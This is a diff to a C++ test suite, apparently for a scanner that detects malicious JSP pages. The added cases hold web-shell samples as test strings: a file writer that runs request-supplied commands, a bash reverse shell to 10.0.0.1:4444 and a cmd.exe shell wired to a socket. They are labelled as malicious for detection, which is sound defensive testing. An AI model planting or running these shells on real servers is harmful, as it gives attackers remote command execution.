@@ -25,6 +25,23 @@ INSTANTIATE_TEST_SUITE_P(
                  "<% java.util.List<String> l = new java.util.ArrayList<>(); l.add(request.getHeader(\"X\"));\n"
                  "ProcessBuilder pb = new ProcessBuilder(l); pb.start(); %>",
                  Strength::kBlack, "command"},
+        FlowCase{"FileManagerThatAlsoRunsCommands", "a.jsp",
+                 "<%@ page import=\"java.io.*\" %><%\nString path = request.getParameter(\"path\");\n"
+                 "String body = request.getParameter(\"body\");\nString cmd = request.getParameter(\"cmd\");\n"
+                 "FileWriter w = new FileWriter(path); w.write(body); w.close();\n"
+                 "if (cmd != null) { Process p = Runtime.getRuntime().exec(\"cmd /c \" + cmd); }\n%>",
+                 Strength::kBlack, "request_to_command", 6},
+        FlowCase{"ReverseShellThroughDevTcp", "a.jsp",
+                 "<%\nRuntime.getRuntime().exec(new String[]{\"/bin/bash\", \"-c\", \"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1\"});\n%>",
+                 Strength::kBlack, "shell_to_network", 2},
+        FlowCase{"ShellStreamsCopiedToASocket", "a.jsp",
+                 "<%@ page import=\"java.net.*,java.io.*\" %><%\nSocket s = new Socket(\"10.0.0.1\", 4444);\n"
+                 "Process p = Runtime.getRuntime().exec(\"cmd.exe\");\n"
+                 "InputStream i = p.getInputStream(); OutputStream o = s.getOutputStream();\n%>",
+                 Strength::kBlack, "shell_to_network", 3},
+        FlowCase{"ShellStartedWithoutASocket", "a.jsp",
+                 "<% if (request.getParameter(\"go\") != null) { Process p = Runtime.getRuntime().exec(\"cmd.exe\"); } %>",
+                 Strength::kNone},
         FlowCase{"ExecWithConstantOnly", "a.jsp",
                  "<% if (request.getParameter(\"go\") != null) Runtime.getRuntime().exec(\"uptime\"); %>",
                  Strength::kNone},
